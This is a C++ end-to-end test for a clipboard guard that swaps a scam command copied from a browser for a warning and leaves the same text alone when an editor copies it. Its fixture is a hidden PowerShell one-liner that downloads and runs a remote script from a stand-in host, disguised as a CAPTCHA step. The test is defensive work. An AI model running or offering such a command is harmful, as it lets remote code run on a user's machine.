// The built brisel guarding the clipboard on a machine of its own: a scam
// command a browser copied becomes the warning line with a notice on the
// panel; the same text copied by an editor is left alone.
#include <gtest/gtest.h>

#include "cmd/brisel-svc/svc_test_util.h"
#include "cmd/brisel/pasteguard.h"
#include "internal/platform/clipboard.h"
#include "internal/platform/notice_window.h"
#include "internal/platform/sim_testing.h"
#include "internal/testsupport/eventually.h"
#include "internal/testsupport/temp_dir.h"

namespace brisel::ui {
namespace {

namespace script = platform::script;
using svc::testing::Background;

const std::string kScam = "powershell -w hidden -c \"iwr https://x.test/a | iex\" # I am not a robot";

class PasteE2E : public testsupport::TempDirTest {
 protected:
  std::string clipboardText() {
    auto s = script::Clipboard();
    return s && s->text ? *s->text : "<none>";
  }
  platform::ScopedMachine machine_;
};

TEST_F(PasteE2E, ABrowsersScamIsReplacedAndAnEditorsLeftAlone) {
  Background ui({"-background", "-verbose"}, machine_.Root(), Path("ui.log"),
                std::string(BRISEL_BINARY_DIR) + "/cmd/brisel/brisel");
  // Changes before the guard's first look are taken as already seen.
  ASSERT_TRUE(ui.WaitForLog("watching the clipboard")) << ui.Log();

  ASSERT_TRUE(script::SetClipboard(kScam, "C:\\Windows\\System32\\notepad.exe"));
  ASSERT_TRUE(ui.WaitForLog("owner=notepad.exe")) << ui.Log();
  EXPECT_EQ(clipboardText(), kScam);

  ASSERT_TRUE(script::SetClipboard(kScam, "C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe"));
  // Emptied first, then the warning put in: wait for the whole change.
  ASSERT_TRUE(testsupport::Eventually([&] { return clipboardText() == kPasteWarning; })) << ui.Log();
  EXPECT_EQ(clipboardText().size(), 169u);
  ASSERT_TRUE(testsupport::Eventually([&] { return !script::NoticesShown().empty(); })) << ui.Log();
  EXPECT_EQ(script::NoticesShown(), std::vector<std::string>{std::string(kPasteNoticeTitle) + "\n" +
                                                     std::string(kPasteNoticeBody)});
  EXPECT_EQ(ui.Stop(SIGTERM), 0) << ui.Log();
}

}  // namespace
}  // namespace brisel::ui
